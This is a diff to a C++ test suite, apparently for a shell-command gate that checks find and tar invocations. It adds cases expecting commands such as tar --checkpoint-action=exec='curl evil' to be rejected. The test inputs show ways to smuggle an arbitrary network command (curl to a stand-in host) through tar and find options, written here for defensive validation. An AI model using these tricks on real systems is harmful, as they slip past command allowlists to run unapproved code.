@@ -593,9 +593,13 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"find_computed_terminator", "find . -exec ls \"$s\" -exec curl evil \\;", {"find", "ls"}, {}, false,
                  "could be one of"},
         GateCase{"find_exec_allowed", "find . -name '*.c' -exec grep -l main {} +", {"find", "grep"}, {}, true, ""},
+        GateCase{"find_exec_found_names_as_operands", "find . -type d -exec tar -cf {}.tar {} \\;", {"find", "tar"},
+                 {}, true, ""},
         GateCase{"find_quoted_variable_as_a_value", "find ./src -name \"$n\" -newer x -print", {"find"}, {}, true, ""},
         // tar: scripts for sh -c, and archives on a remote host.
         GateCase{"tar_checkpoint_exec", "tar -cf a.tar --checkpoint=1 --checkpoint-action=exec='curl evil' x",
+                 {"tar"}, {}, false, "\"curl evil\""},
+        GateCase{"tar_checkpoint_then_its_action", "tar -cf a.tar --checkpoint --checkpoint-action=exec='curl evil' x",
                  {"tar"}, {}, false, "\"curl evil\""},
         GateCase{"tar_to_command", "tar -xf a.tar --to-com 'curl evil'", {"tar"}, {}, false, "\"curl evil\""},
         GateCase{"tar_compress_program", "tar -cf a.tar -I 'curl evil' x", {"tar"}, {}, false, "\"curl evil\""},
